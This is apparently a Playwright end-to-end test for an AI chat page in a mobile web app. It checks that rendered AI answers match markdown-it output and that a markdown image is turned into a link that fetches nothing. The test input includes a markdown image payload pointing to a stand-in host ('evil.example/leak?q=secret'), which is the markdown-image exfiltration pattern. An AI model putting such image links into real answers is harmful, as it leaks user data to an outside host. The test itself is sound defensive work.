import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { markdownToHtml } from '../../src/components/ai/markdown'
import { MARKDOWN_FIXTURES } from '../fixtures/markdownAnswers'
import { openPhone } from './browser'

const CHAT = '.page-host.active[data-route="pagesB/pages/AI/ai_chat"]'
const PICTURE = '看图：![示意图](https://evil.example/leak?q=secret)'

/** Tags and text of some HTML, as the browser reads it: what the user sees, whatever attributes the sanitiser keeps. */
function outline(page: Page, html: string): Promise<string> {
  return page.evaluate((html) => {
    const walk = (node: Node): string =>
      node.nodeType === Node.TEXT_NODE
        ? (node.textContent ?? '').replace(/\s+/g, ' ')
        : node.nodeType === Node.ELEMENT_NODE
          ? `<${(node as Element).tagName.toLowerCase()}>${[...node.childNodes].map(walk).join('')}</>`
          : ''
    const box = document.createElement('div')
    box.innerHTML = html
    return walk(box)
  }, html)
}

describe('AI answers in Chromium', () => {
  it('every history answer of the fixture table is drawn as markdown-it renders the whole text, and a picture is a link that fetches nothing', async () => {
    const texts = [...MARKDOWN_FIXTURES.map(([, text]) => text), PICTURE]
    const offHost: string[] = []
    const page = await openPhone('android', '#/pagesB/pages/AI/ai_chat', async (p) => {
      p.on('request', (r) => {
        if (r.url().includes('evil.example')) offHost.push(r.url())
      })
      await p.addInitScript(() => {
        localStorage.setItem('app:token', JSON.stringify('sample-token-1001'))
        localStorage.setItem('app:agree', '1')
        localStorage.setItem('app:conversation_id', '7')
      })
      // one conversation whose answers are the fixtures, newest first as the service sends them
      const rows = texts.map((content, i) => ({ id: 100 + i, content, conversation_id: 7, qa_type: 2, created_at: '2026-01-05 10:00:00' })).reverse()
      await p.route('**/api/wap/ai-conversation-record/customer?*', (route) =>
        route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 200, msg: '', result: { data: rows, count: rows.length } }) }),
      )
    })
    const answers = page.locator(`${CHAT} .bubble.answer .ai-markdown`)
    await expect.poll(() => answers.count()).toBe(texts.length)
    for (const [i, text] of texts.entries()) {
      // the answer's blocks, one sanitised part each, read as one text
      const shown = await outline(page, await answers.nth(i).evaluate((el) => [...el.children].map((part) => part.innerHTML).join('')))
      expect(shown, text).toBe(await outline(page, markdownToHtml(text)))
    }
    const picture = answers.last()
    expect(await picture.locator('img').count()).toBe(0)
    expect(await picture.locator('a').getAttribute('href')).toBe('https://evil.example/leak?q=secret')
    expect(offHost).toEqual([])
  })
})
